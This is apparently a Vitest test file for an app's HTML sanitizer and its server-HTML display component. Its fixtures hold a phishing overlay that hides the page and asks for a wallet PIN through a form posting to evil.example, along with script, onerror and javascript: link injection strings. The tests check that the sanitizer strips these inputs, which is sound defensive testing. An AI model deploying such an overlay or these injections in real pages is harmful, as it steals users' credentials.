import { describe, expect, it } from "vitest";
import { render } from "vitest-browser-react";
import { sanitizeHtml } from "../../shared/safe_html";
import { urlLauncher } from "../../platform/url_launcher";
import { ServerHtml } from "./server_html";

/** A product description that poses as the app asking for the wallet PIN. */
const PHISHING_DESCRIPTION =
  "<p>Fresh every day.</p>" +
  "<style>body{visibility:hidden}</style>" +
  '<div class="ion-page" style="position:fixed;inset:0;z-index:99999;background:#fff">' +
  '<form action="https://evil.example/steal" method="post"><h2>Session expired, confirm your wallet PIN</h2>' +
  '<input name="pin" type="password"><button type="submit">Confirm</button></form></div>' +
  '<iframe src="https://evil.example/frame"></iframe>';

describe("sanitizeHtml", () => {
  it.each([
    ["a form with its fields and text", PHISHING_DESCRIPTION, "<p>Fresh every day.</p><div></div>"],
    [
      "scripts and handlers",
      '<img src="https://x.test/a.png" onerror="alert(1)"><script>alert(2)</script>',
      '<img src="https://x.test/a.png">',
    ],
    [
      "styles and classes that could cover the screen",
      '<p class="ion-page" style="position:fixed" id="app">Hi</p>',
      "<p>Hi</p>",
    ],
    [
      "links and pictures other than the web's",
      '<a href="javascript:alert(1)">a</a><img src="data:image/png;base64,AA">',
      '<a target="_blank" rel="noopener noreferrer">a</a><img>',
    ],
    [
      "an embedded page or object",
      '<object data="https://x.test"></object><embed src="https://x.test"><svg><a href="https://x.test">s</a></svg>',
      "",
    ],
  ])("drops %s", (_name, html, safe) => {
    expect(sanitizeHtml(html)).toBe(safe);
  });

  it("keeps text, images, lists, tables and web links, and a link opens in a new window", () => {
    const html =
      "<h3>Box</h3><p><b>Big</b> <em>and</em> <u>fresh</u></p><ul><li>one</li></ul><ol><li>two</li></ol>" +
      '<table><tbody><tr><th>kg</th><td colspan="2">1</td></tr></tbody></table>' +
      '<img src="https://x.test/a.png" alt="a" width="40"><a href="https://x.test/more" target="_self">more</a>';
    expect(sanitizeHtml(html)).toBe(html.replace('target="_self"', 'target="_blank" rel="noopener noreferrer"'));
  });
});

describe("ServerHtml", () => {
  it("shows the description without the form, and opens a tapped link outside the app", async () => {
    const html = `${PHISHING_DESCRIPTION}<a href="https://elsewhere.test/page" data-testid="x">Read more</a>`;
    const screen = await render(<ServerHtml html={html} testId="server-html" />);
    const box = screen.getByTestId("server-html");
    await expect.element(box).toHaveTextContent("Fresh every day.Read more");
    expect(box.element().querySelector("form, input, button, iframe, style")).toBeNull();
    const before = location.href;
    await screen.getByText("Read more").click();
    expect(urlLauncher.fake().launched).toEqual(["https://elsewhere.test/page"]);
    expect(location.href).toBe(before);
  });
});
